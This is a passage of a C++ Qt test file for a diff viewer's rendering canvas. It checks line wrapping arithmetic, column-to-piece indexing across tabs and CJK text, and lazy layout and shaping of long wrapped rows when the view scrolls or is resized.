      {"fits on the first line", 80, 7, 73, {73, 73}, 1},
      {"one past the first line", 80, 7, 74, {73, 73}, 2},
      {"many lines", 80, 13, 100000, {67, 67}, 1 + (100000 - 67 + 66) / 67},
      {"a narrow room keeps ten columns after the gutter", 20, 13, 40, {7, 10}, 5},
      {"an empty text is one line", 80, 7, 0, {73, 73}, 1},
  };
  for (const Case& c : cases) {
    // The least width of 10 applies to the lines after the first. With a room of 20 and a prefix
    // of 13 the first line holds 7 and the others 10, so 40 columns need 7 + 10 + 10 + 10 + 3,
    // five lines. For 100,000 columns in lines of 67 it comes to 1493.
    const lines::CellWrap wrap = lines::cell_wrap(c.room, c.prefix, 10);
    EXPECT_EQ(wrap, c.want) << c.what;
    EXPECT_EQ(wrap.lines(c.columns), c.lines) << c.what;
    // Each line's range must start where the last one ended, so no column is lost or drawn twice.
    // The last range may reach past the text, and an empty text still has one line with a range
    // that is not empty.
    std::size_t next = 0;
    for (std::size_t l = 0; l < wrap.lines(c.columns); ++l) {
      const auto [from, to] = wrap.columns_of(l);
      EXPECT_EQ(from, next) << c.what << " line " << l;
      EXPECT_GT(to, from) << c.what;
      next = to;
    }
    EXPECT_GE(next, c.columns) << c.what;
  }
}

TEST(PieceIndex, FindsThePieceOfAColumnPastTabsWideAndEmptyPieces) {
  lines::SideText text;
  for (const char* piece : {"ab", "", "\tc", "日本", "x"}) {
    text.pieces.push_back(lines::Piece{.text = piece});
  }
  // A marker's place in the source is set apart from its text. This one is drawn in one column and
  // stands for one byte, though its own text is three bytes long.
  text.pieces.push_back(lines::Piece{.text = "⏎", .marker = true, .source = 1});
  const lines::PieceIndex index = lines::index_pieces(text);
  // "ab" 0-1, "" at 2, "\tc" 2-4 (the tab runs to 4), "日本" 5-8, "x" 9, the marker 10.
  EXPECT_EQ(index.columns, (std::vector<std::size_t>{0, 2, 2, 5, 9, 10, 11}));
  // Both lists have one entry more than there are pieces, the total. "日本" starts at byte 4 and
  // takes six, "x" follows at 10, and the marker moves the total by its one source byte from 11 to
  // 12.
  EXPECT_EQ(index.bytes, (std::vector<std::size_t>{0, 2, 2, 4, 10, 11, 12}));
  EXPECT_EQ(index.total(), 11U);
  struct Case {
    std::size_t column, piece;
  };
  // Column 2 belongs to piece 2 and not to the empty piece that starts at the same column, because
  // an empty piece covers none. From column 11 on the answer is 6, one past the last piece, and
  // callers have to expect that value for any column beyond the text.
  for (const Case c :
       {Case{0, 0}, {1, 0}, {2, 2}, {4, 2}, {5, 3}, {8, 3}, {9, 4}, {10, 5}, {11, 6}, {500, 6}}) {
    EXPECT_EQ(index.piece_at(c.column), c.piece) << "column " << c.column;
  }
}

// A line of a minified bundle, wrapped: its height is the arithmetic of whole columns, only the
// visual lines in view are shaped, and a match in its middle is drawn where its columns fall.
TEST_F(LongFile, AWrappedLongLineIsShapedOnlyInViewAndDrawnWhereItsColumnsFall) {
  constexpr std::size_t at = 40000;
  auto diff = std::make_shared<model::FileDiff>(*file);
  diff->rows[0].new_side =
      line(1, {run(std::string(at, 'x') + "MATCHED" + std::string(20000, 'y'), true)}, true);
  file = diff;
  auto c = content(true);
  c.search.matches[records::RowLine{0, Side::New}] = {{at, at + 7}};
  c.search.generation = 1;
  canvas.show();
  canvas.set_content(c);
  canvas.viewport()->grab();
  QFont mono(QStringLiteral("Liberation Mono"));
  mono.setPointSizeF(13 * 72.0 / canvas.logicalDpiY());
  const double step = QFontMetricsF(mono, canvas.viewport()).horizontalAdvance('0');
  const double side = canvas.content_size().width() / 2;
  // One column is taken off the side before dividing, which is the space a wrapped side keeps free
  // at its right edge. Without it the lines computed here would be a column too long, and the
  // expected height and match position would be wrong.
  const auto fit = static_cast<std::size_t>(std::floor((side - step) / step));
  const lines::CellWrap wrap = lines::cell_wrap(fit, 7, 10);
  const double h = canvas.row_height();
  EXPECT_FALSE(canvas.height_estimated(0));
  EXPECT_NEAR(canvas.row_rect(0)->height(), static_cast<double>(wrap.lines(at + 7 + 20000)) * h,
              1e-6);
  const std::size_t visual = 1 + (at - wrap.first) / wrap.more;
  const double column = static_cast<double>((at - wrap.first) % wrap.more);
  const int top = static_cast<int>(static_cast<double>(visual) * h) - 100;
  canvas.verticalScrollBar()->setValue(top);
  const QImage image = canvas.viewport()->grab().toImage();
  // The right side starts at `side`, and each visual line starts its text after seven columns of
  // gutter and marker. The half column puts the sample in the middle of the match's first letter,
  // which is sure to be on this line even when the rest wraps.
  const double x = side + (7 + column + 0.5) * step;
  const double y = static_cast<double>(visual) * h - top + h - 2;
  EXPECT_EQ(image.pixelColor(static_cast<int>(x), static_cast<int>(y)),
            canvas.content().style.search_match);
  // The screen's lines, not the 60,000 columns.
  EXPECT_LT(canvas.kept_text(), 3 * (260 / 16 + 1) * fit + 40 * 60);
}

TEST_F(LongFile, ANewWidthLaysOutOncePerFrame) {
  canvas.set_content(content(true));
  canvas.show();
  canvas.viewport()->grab();
  // Five resizes in a row, as when a window's edge is dragged, must not lay out 400 rows five
  // times. Asking for the content size after each one does not force a layout either; the next
  // painted frame does it once, and the frame after that not at all.
  std::size_t layouts = 0;
  canvas.on_laid_out = [&] { ++layouts; };
  for (const int width : {480, 460, 440, 420, 400}) {
    canvas.resize(width, 260);
    (void)canvas.content_size();
  }
  EXPECT_EQ(layouts, 0U) << "no frame was painted";
  canvas.viewport()->grab();
  EXPECT_EQ(layouts, 1U);
  canvas.viewport()->grab();
  EXPECT_EQ(layouts, 1U);
}

// A long file whose new sides wrap: tabs, words of several lengths and CJK.
TEST_F(LongFile, AWrappedLineGoesOnAfterTheGutterNotUnderIt) {
  auto diff = std::make_shared<model::FileDiff>();
  diff->rows.push_back(
      {.old_side = std::nullopt, .new_side = line(7, {run(std::string(300, 'x'))}, true)});
  file = diff;
  canvas.show();
  canvas.set_content(content(true, 13, layout::LayoutView::Unified));
  const QImage image = canvas.viewport()->grab().toImage();
  const QColor fill = canvas.content().style.inserted_line;
  // The leftmost ink in a band of the row's first and second lines.
  const auto leftmost = [&](int line_index) {
    const int h = static_cast<int>(canvas.row_height());
    for (int x = 0; x < image.width(); ++x) {
      for (int y = line_index * h + 2; y < (line_index + 1) * h - 2; ++y) {
        const QColor c = image.pixelColor(x, y);
        if (std::abs(c.red() - fill.red()) + std::abs(c.green() - fill.green()) +
                std::abs(c.blue() - fill.blue()) >
            60) {
          return x;
        }
      }
    }
    return image.width();
  };
  // Only the gutter's width is wanted here: two number fields of six columns and the marker give
  // 13 columns, about 101 pixels. The first line has its number before that point, while the
  // second must have nothing there and start its text right behind it.
  const SideText text = lines::side_text(file->rows[0], one(0, Side::New), Side::New, {});
  QFont mono(QStringLiteral("Liberation Mono"));
  mono.setPixelSize(13);
  const double gutter =
      static_cast<double>(text.gutter.size() + 1) * QFontMetricsF(mono).horizontalAdvance('0');
  EXPECT_LT(leftmost(0), gutter);  // the line number
  EXPECT_GE(leftmost(1), static_cast<int>(gutter) - 1);
  EXPECT_LT(leftmost(1), gutter + 4);
}

// Both sides of a long changed line wrapped side by side: each side's ink ends clear of its right
// edge, the old side's of the middle and the new side's of the view's edge by the scroll bar, at
// widths that leave a side every fraction of a column over.
TEST_F(LongFile, WrappedSidesEndClearOfTheMiddleAndOfTheScrollBar) {
  auto diff = std::make_shared<model::FileDiff>();
  diff->rows.push_back({.old_side = line(7, {run(std::string(300, 'o'))}, true),
                        .new_side = line(7, {run(std::string(300, 'n'))}, true)});
  file = diff;
  canvas.show();
  canvas.set_content(content(true));
  const QColor old_fill = canvas.content().style.deleted_line;
  const QColor new_fill = canvas.content().style.inserted_line;
  // A pixel is ink when its channel differences from the fill add up to more than 60. The two
  // sides have different tints, so the fill is passed in; measured against the wrong one, the bare
  // background would count as ink.
  const auto inked = [](const QColor& c, const QColor& fill) {
    return std::abs(c.red() - fill.red()) + std::abs(c.green() - fill.green()) +
               std::abs(c.blue() - fill.blue()) >
           60;
  };
  QFont mono(QStringLiteral("Liberation Mono"));
  mono.setPixelSize(13);
  const double column = QFontMetricsF(mono).horizontalAdvance('0');
  for (const int width : {431, 440, 447, 455, 463, 499}) {
    canvas.resize(width, 260);
    const QImage image = canvas.viewport()->grab().toImage();
    const int right = image.width();
    const int middle = right / 2;
    // The rightmost ink of a side, over the row's second line (wholly wrapped text).
    const auto rightmost = [&](int from, int to, const QColor& fill) {
      // The second line is used because it holds only wrapped text, without a line number or a
      // change marker. The search goes from the right edge inwards and returns the left limit if
      // it finds nothing, which the checks for a filled side then reject.
      const int h = static_cast<int>(canvas.row_height());
      for (int x = to - 1; x >= from; --x) {
        for (int y = h + 2; y < 2 * h - 2; ++y) {
          if (inked(image.pixelColor(x, y), fill)) {
            return x;
          }
        }
      }
      return from;
    };
    const int old_end = rightmost(0, middle, old_fill);
    const int new_end = rightmost(middle, right, new_fill);
    EXPECT_GT(old_end, middle - 3 * column) << width << ": the old side is filled";
    EXPECT_GT(new_end, right - 3 * column) << width << ": the new side is filled";
    // Each side must end at least half a column before its edge but within three columns of it.
    // The two bounds together rule out text that touches the other side as well as lines that wrap
    // too early.
    EXPECT_LE(old_end, middle - column / 2) << width;
    EXPECT_LE(new_end, right - column / 2) << width;
  }
}

// Replaces the short file with 3000 rows whose new sides wrap to many different heights. The base
// fixture is built first, so the file and canvas can be used here, and after the final grab a test
// starts from a painted first frame.
struct WrappedFile : LongFile {
  WrappedFile() {
    auto diff = std::make_shared<model::FileDiff>();
    const std::vector<std::string> words{"a", "wrapping", "of", "several", "lengthier", "words"};
    for (std::uint32_t k = 0; k < rows; ++k) {
      std::string text = "\t";
      // The number of words goes through nine values and the number of wide pieces through four,
      // so neighbouring rows differ in height. With equal heights a wrong estimate for the rows
      // outside the view would go unnoticed.
      for (std::uint32_t w = 0; w < 4 + k % 9; ++w) {
        text += words[(k + w) % words.size()] + " ";
      }
      for (std::uint32_t w = 0; w < k % 4; ++w) {
        text += "日本語のテキスト";
      }
      diff->rows.push_back({.old_side = line(k + 1, {run("old " + std::to_string(k))}, true),
                            .new_side = line(k + 1, {run(text)}, true)});
    }
    file = diff;
    canvas.show();
    canvas.set_content(content(true));
    canvas.viewport()->grab();
  }
  [[nodiscard]] double value() const { return canvas.verticalScrollBar()->value(); }
  // The row at the top of the view and where its top is on screen.
  std::pair<std::size_t, double> top_row() {
    for (std::size_t k = 0; k < rows; ++k) {
      const QRectF rect = *canvas.row_rect(k);
      // A row with a pixel or less still showing counts as scrolled past. The scroll bar holds
      // whole numbers while row tops are fractions, so rounding would otherwise make the row above
      // look like the top one.
      if (rect.bottom() > value() + 1) {
        return {k, rect.top() - value()};
      }
    }
    return {rows, 0};
  }
  // The row's exact height: its taller side, shaped.
  double shaped_height(std::size_t k) {
    // Half of the content's width, as each side gets when drawn. The height is the larger of the
    // two sides and never less than one row, and the text is shaped, so the result does not lean
    // on the arithmetic that the tests compare it with.
    const double width = canvas.content_size().width() / 2;
    double height = canvas.row_height();
    for (const Side side : {Side::Old, Side::New}) {
      const SideText text = lines::side_text(file->rows[k], whole(k), side, {});
      height = std::max(height, canvas.wrapped_height(text, width, false));
    }
    return height;
  }
  static constexpr std::size_t rows = 3000;
};

TEST_F(WrappedFile, AWidthChangeShapesOnlyTheRowsNearTheViewAndKeepsTheTopRowInPlace) {
  canvas.verticalScrollBar()->setValue(static_cast<int>(canvas.content_size().height() / 2));
  canvas.viewport()->grab();
  // Taken once before the loop. Each width is compared with this first position and not with the
  // one before it, so small shifts cannot add up unseen over several resizes.
  const auto [top, screen] = top_row();
  const auto in_view = static_cast<std::size_t>(260 / canvas.row_height()) + 1;
  for (const int width : {499, 431, 620}) {
    const std::size_t shaped = shapes_of([&] { canvas.resize(width, 260); });
    // Every side of the rows in view and a few rows either way; not the 3000 rows.
    EXPECT_LE(shaped, 2 * (in_view + 12)) << width;
    EXPECT_EQ(top_row().first, top) << width;
    EXPECT_NEAR(top_row().second, screen, 1.0) << width;
    for (std::size_t k = top; k < top + 3; ++k) {
      EXPECT_FALSE(canvas.height_estimated(k));
      EXPECT_NEAR(canvas.row_rect(k)->height(), shaped_height(k), 1e-6) << "row " << k;
    }
    // The first and the last row are far from the middle of the file, so after a new width their
    // heights are only estimates. If they were exact, the canvas would have worked through all the
    // rows.
    EXPECT_TRUE(canvas.height_estimated(0));
    EXPECT_TRUE(canvas.height_estimated(rows - 1));
  }
}

TEST_F(WrappedFile, ScrollingToARowMakesItExactAndTheRowsAboveItDoNotMoveTheView) {
  canvas.resize(431, 260);
  canvas.viewport()->grab();
  const double height = canvas.content_size().height();
  const std::size_t far = 2000;
  ASSERT_TRUE(canvas.height_estimated(far));
  ASSERT_TRUE(canvas.height_estimated(far - 1));
  // Rounded up, so the row above ends at or before the scroll position and the wanted row is the
  // top one. Its place is an estimate at this moment; painting then corrects the heights near it,
  // and the row must still be at the top afterwards.
  canvas.verticalScrollBar()->setValue(static_cast<int>(std::ceil(canvas.row_rect(far)->top())));
  canvas.viewport()->grab();
  EXPECT_NE(canvas.content_size().height(), height) << "estimates were made exact";
  EXPECT_FALSE(canvas.height_estimated(far));
  EXPECT_FALSE(canvas.height_estimated(far - 1)) << "a row just above the view";
  EXPECT_NEAR(canvas.row_rect(far)->height(), shaped_height(far), 1e-6);
  EXPECT_EQ(top_row().first, far);
  EXPECT_NEAR(top_row().second, 0.0, 1.0);
  // Tops stay the sums of the heights above.
  for (std::size_t k = far - 6; k < far + 6; ++k) {
    // Exact and estimated heights stand side by side in this range. Whenever one of them is
    // corrected, the tops of all rows below have to move with it, or rows would overlap or leave a
    // gap.
    EXPECT_DOUBLE_EQ(canvas.row_rect(k)->bottom(), canvas.row_rect(k + 1)->top());
  }
}

TEST_F(WrappedFile, LineHereIsTheCursorsRowWithItsExactHeight) {
  canvas.resize(431, 260);
  canvas.viewport()->grab();
  // The test never scrolls to these rows; it only sets the cursor. `line_here` must still give the
  // exact height and not an estimate, and the rectangle has to agree with `row_rect` and with the
  // one target the canvas offers.
  for (const std::size_t row : std::vector<std::size_t>{2500, 7, 1234}) {
    auto c = content(true);
    c.cursor = records::RowLine{row, Side::New};
    canvas.set_content(c);
    const auto here = canvas.line_here();
    ASSERT_TRUE(here);
    EXPECT_NEAR(here->height(), shaped_height(row), 1e-6) << row;
    EXPECT_EQ(*here, *canvas.row_rect(row)) << row;
    const auto targets = canvas.targets();
    ASSERT_EQ(targets.size(), 1U);
    EXPECT_EQ(targets[0].id, "line here");
    EXPECT_EQ(targets[0].rect, *here);
    // Switches between two widths, so that the heights found for the last cursor row no longer
    // hold and the next row starts from estimates again.
    canvas.resize(canvas.width() == 431 ? 499 : 431, 260);
    canvas.viewport()->grab();
  }
}

TEST_F(LongFile, TheWidestLineIsMeasuredOncePerFileLineRowsAndFont) {
  // Replaces the file by a copy with one very long line in row 7. The copy is a new object, which
  // is what makes the canvas treat it as another file even when its rows are the same.
  const auto with_wide_row = [&](std::size_t columns) {
    auto diff = std::make_shared<model::FileDiff>(*file);
    diff->rows[7].new_side = line(8, {run(std::string(columns, 'w'))}, true);
    file = diff;
  };
  with_wide_row(300);
  const auto unified = [&](double size = 13) {
    return content(false, size, layout::LayoutView::Unified);
  };
  // Inserts a bar between the rows and gives it a height of 20 under its own position. The text
  // rows and their order stay as they were, so the widest line is still known and nothing is
  // measured.
  const auto bar_under = [&](std::size_t position) {
    auto c = unified();
    c.rows.insert(c.rows.begin() + static_cast<std::ptrdiff_t>(position), remarks::SelectionBar{});
    c.child_heights[position] = 20;
    return c;
  };
  const auto without_wide_row = [&] {
    auto c = unified();
    c.rows.erase(c.rows.begin() + 7);
    return c;
  };
  canvas.set_content(unified());
  const double wide = canvas.content_size().width();
  // The order of the cases matters, because only the last measurement is remembered. Taking the
  // wide row away costs one measurement and bringing it back costs another, although that width
  // was known two steps before.
  const struct Case {
    const char* what;
    // A function and not a finished content, because the last case replaces the file. It must do
    // so only when its turn comes, or the earlier cases would be drawn from the wider file.
    std::function<window::CanvasContent()> next;
    std::size_t measured;
    int width;  // against the first: -1 narrower, 0 the same, 1 wider
  } cases[] = {
      {"the cursor's bar under a row", [&] { return bar_under(3); }, 0, 0},
      {"the bar under another row", [&] { return bar_under(12); }, 0, 0},
      {"the wide row folded away", without_wide_row, 1, -1},
      {"the wide row back", [&] { return unified(); }, 1, 0},
      {"a smaller font", [&] { return unified(7); }, 1, -1},
      {"the font back", [&] { return unified(); }, 1, 0},
      {"a new file of the same rows, its row wider",
       [&] {
         with_wide_row(400);
         return unified();
       },
       1, 1},
  };
  for (const Case& c : cases) {
    const std::size_t before = canvas.shaped_count();
    canvas.set_content(c.next());
    const double width = canvas.content_size().width();
    // Nothing is painted between the two counts, so the only text shaped is the widest line
    // itself. One means that a single line was measured and not each of the 400.
    EXPECT_EQ(canvas.shaped_count() - before, c.measured) << c.what;
    EXPECT_EQ(width < wide ? -1 : width > wide ? 1 : 0, c.width) << c.what;
  }
}

TEST_F(LongFile, OnlyAWideUnwrappedUnifiedDiffHasAContentWidthAndBottomPadding) {
  auto diff = std::make_shared<model::FileDiff>(*file);
  diff->rows[0].new_side = line(1, {run(std::string(300, 'w'))}, true);
  file = diff;
  const double rows = 400 * canvas.row_height();
  canvas.show();
  canvas.set_content(content(false, 13, layout::LayoutView::Unified));
  EXPECT_NEAR(canvas.content_size().height(), rows + 10, 1e-6);
  // The canvas fills in this value itself; the style handed over does not set it. It is there only
  // when the unified rows are wider than the view, and then it equals the content's width.
  ASSERT_TRUE(canvas.content().style.content_width.has_value());
  EXPECT_EQ(*canvas.content().style.content_width, canvas.content_size().width());
  canvas.set_content(content(false, 13, layout::LayoutView::SideBySide));
  EXPECT_NEAR(canvas.content_size().height(), rows, 1e-6);
  EXPECT_FALSE(canvas.content().style.content_width.has_value());
  // At font size 7 a column is about 4.2 pixels, so the longest row, 13 + 300 columns, takes some
  // 1300 and fits into 4000. No scroll bar is needed, and the 10 pixels kept for it below the last
  // row are gone. The row height is read again because the smaller font changes it.
  canvas.resize(4000, 260);
  canvas.set_content(content(false, 7, layout::LayoutView::Unified));
  canvas.viewport()->grab();
  EXPECT_NEAR(canvas.content_size().height(), 400 * canvas.row_height(), 1e-6)
      << "the panel is wide enough";
}

}  // namespace
}  // namespace drevik
